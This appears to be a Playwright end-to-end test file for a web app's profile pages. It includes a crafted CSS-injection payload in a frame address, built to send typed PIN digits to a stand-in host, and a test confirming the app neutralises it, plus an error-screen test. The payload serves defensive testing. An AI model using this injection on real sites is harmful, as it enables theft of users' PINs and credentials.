import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { openMenu } from './pageHelpers';
import { sandboxAnswer } from './sandboxAnswer';

// The smallest picture there is: a 1×1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

// A frame address that closes its url() and its rule, then adds rules that would send each typed
// PIN digit to another host.
const hostileFrame =
  'https://cdn.example/frame.png");}' +
  [1, 2, 3, 4]
    .map(
      (digit) => `input[value^="${digit}"]{background-image:url("https://other.example/${digit}")}`,
    )
    .join('') +
  '.x{background:url("https://cdn.example/x.png';

/** Every rule of the page's style sheets, as the browser parsed them. */
const pageRules = (page: Page) =>
  page.evaluate(() =>
    [...document.styleSheets].flatMap((sheet) =>
      [...sheet.cssRules].map((rule) => ({
        selector: rule instanceof CSSStyleRule ? rule.selectorText : '',
        text: rule.cssText,
      })),
    ),
  );

test.describe('safety', () => {
  test('a hostile frame address in the avatar drawer writes no rule and sends no PIN digit away', async ({
    page,
    loginAsDemo,
  }) => {
    const leaks: string[] = [];
    await page.route('https://other.example/**', (route) => {
      leaks.push(route.request().url());
      return route.fulfill({ status: 204 });
    });
    await page.route('https://cdn.example/**', (route) =>
      route.fulfill({ contentType: 'image/png', body: PNG }),
    );
    await page.route('**/api/profile', async (route) => {
      const { status, headers, text } = await sandboxAnswer(route.request());
      const body = JSON.parse(text) as { data: { package: Record<string, unknown> } };
      body.data.package.current_package_rank_frame_path = hostileFrame;
      return route.fulfill({ status, headers, json: body });
    });
    const frameRequests: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).host === 'cdn.example') frameRequests.push(request.url());
    });

    await loginAsDemo(page);
    await page.goto('/member/profile');
    await page.getByRole('button', { name: 'Change your avatar' }).click();
    const drawer = page.getByRole('dialog', { name: 'Change avatar' });
    await expect(drawer.getByRole('button', { name: 'Upload photo' })).toBeVisible();
    // The frame is drawn, from its own host, as one address.
    await expect.poll(() => frameRequests.length).toBeGreaterThan(0);
    expect(frameRequests.every((url) => url.startsWith('https://cdn.example/frame.png'))).toBe(
      true,
    );

    const rules = await pageRules(page);
    expect(rules.filter(({ selector }) => selector.includes('[value'))).toEqual([]);
    // The address stands in one rule only, as the frame's own background: one url() of its host.
    const withAddress = rules.filter(({ text }) => text.includes('other.example'));
    expect(withAddress).toHaveLength(1);
    expect(withAddress[0]?.selector).toMatch(/^\.[\w-]+$/);
    expect(withAddress[0]?.text).toMatch(
      /background-image: url\("https:\/\/cdn\.example\/[^"]*"\);/,
    );

    // Typing a PIN afterwards sends nothing anywhere.
    await page.keyboard.press('Escape');
    await expect(drawer).toBeHidden();
    await page.getByRole('button', { name: 'Change' }).last().click();
    const pinDrawer = page.getByRole('dialog');
    const pin = pinDrawer.getByLabel('Current secondary PIN');
    await pin.click();
    await page.keyboard.type('1234');
    await expect(pin).toHaveJSProperty('value', '1234');
    await expect(pin).not.toHaveAttribute('value');
    expect(leaks).toEqual([]);
  });

  test('a screen that fails while drawing keeps the frame: its message, home, try again and the way to logout', async ({
    page,
    loginAsDemo,
  }) => {
    const pageErrors: Error[] = [];
    page.on('pageerror', (error) => pageErrors.push(error));
    await loginAsDemo(page);
    await page.goto('/e2e/broken');

    const message = page.getByRole('alert', { name: /This screen could not be shown/ });
    await expect(message).toBeVisible();
    await expect(page.getByTestId('screen-draw-failed')).toBeVisible();
    await expect(page.getByText(/Check your connection/)).toHaveCount(0);
    await expect(message.getByRole('button', { name: 'Back to home' })).toBeVisible();
    await message.getByRole('button', { name: 'Try again' }).click();
    await expect(page.getByTestId('screen-draw-failed')).toBeVisible();
    await expect(page.getByRole('button', { name: 'Notifications' })).toBeVisible();

    await openMenu(page);
    await page.getByRole('button', { name: 'demo', exact: true }).click();
    await expect(page).toHaveURL(/\/member\/profile$/);
    await page.getByRole('button', { name: 'Log out' }).click();
    await expect(page).toHaveURL(/\/home$/);
    // The top bar's own button: home's level cards offer the same once they are drawn.
    await expect(
      page.getByRole('banner').getByRole('button', { name: 'Login / Register' }),
    ).toBeVisible();
    expect(pageErrors).toEqual([]);
  });
});
